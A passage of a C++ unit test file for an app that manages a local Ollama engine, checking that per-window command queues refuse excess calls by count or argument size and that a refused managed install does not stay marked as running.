    std::string refusal;
  } cases[] = {
      {"one address", [](int) { return std::string(kSetupPage); }, json::object(), 16 + 1024, by_count},
      {"a new address for each call", [](int i) { return fmt::format("{}?round={}", kSetupPage, i); }, json::object(),
       16 + 1024, by_count},
      // Each call's arguments hold a little over 1 MiB: 63 of them fit within 64 MiB.
      {"large arguments", [](int) { return std::string(kSetupPage); }, json{{"pad", mib}}, 16 + 63, by_bytes},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Answers answers;  // outlives the runtime, whose tasks answer into it
    // A runtime of its own for each case: a window's places are given back just after their last answers go
    // out, so a case on the runtime of the one before could find some of them still taken.
    Runtime own_runtime{2, 2};
    AppHandle own_app = testing::make_test_app(windows, &own_runtime);
    GatedEngine engine;
    ASSERT_TRUE(save_config(own_app, AppConfig{.engine_url = engine.server.url()}));
    const int calls = c.places + 3;
    for (int i = 0; i < calls; ++i)
      invoke_command(own_app, Invocation{"main", c.address(i), "engine_status", c.args, answers.responder()});
    // While the gate holds every call that has a place, only refusals can be answered: they are answered at
    // once, before any call ahead of them has ended.
    EXPECT_TRUE(answers.wait([&] { return answers.answered >= calls - c.places; }));
    EXPECT_EQ(answers.refused(), (std::map<std::string, int>{{c.refusal, calls - c.places}}));
    engine.let_through();
    ASSERT_TRUE(answers.wait([&] { return answers.answered == calls; }));
    EXPECT_EQ(answers.refused(), (std::map<std::string, int>{{c.refusal, calls - c.places}}));
  }
}

// An install refused because the window's calls fill their places is not marked as running: a later install
// is not answered "another Ollama install is already running". Its refusal comes in the install's own form.
TEST_F(DispatcherTest, AnInstallRefusedForWantOfAPlaceLeavesTheInstallFree) {
  GatedEngine engine;
  ASSERT_TRUE(save_config(app, AppConfig{.engine_url = engine.server.url()}));
  Answers answers;
  for (int i = 0; i < 16 + 1024; ++i)
    invoke_command(app, Invocation{"main", kSetupPage, "engine_status", json::object(), answers.responder()});
  const json install{{"url", fmt::format("https://{}/ollama/ollama/releases/ollama.tgz", manifest::kOllamaReleaseHost)},
                     {"sha256", std::string(64, 'a')}};
  Outcome refused = call("ollama_install_managed", install);
  ASSERT_EQ(refused.count, 1);
  ASSERT_FALSE(refused.answer);
  EXPECT_EQ(refused.answer.error(),
            (nlohmann::ordered_json{
                {"detail", "ollama_install_managed refused: this page already has 1024 commands waiting to run"},
                {"kind", "perm"}}));
  EXPECT_FALSE(app.state<OllamaInstallRuntime>()->busy.load());
  engine.let_through();
  ASSERT_TRUE(answers.wait([&] { return answers.answered == 16 + 1024; }));
  EXPECT_FALSE(app.state<OllamaInstallRuntime>()->busy.load());
}

}  // namespace
}  // namespace kavelo
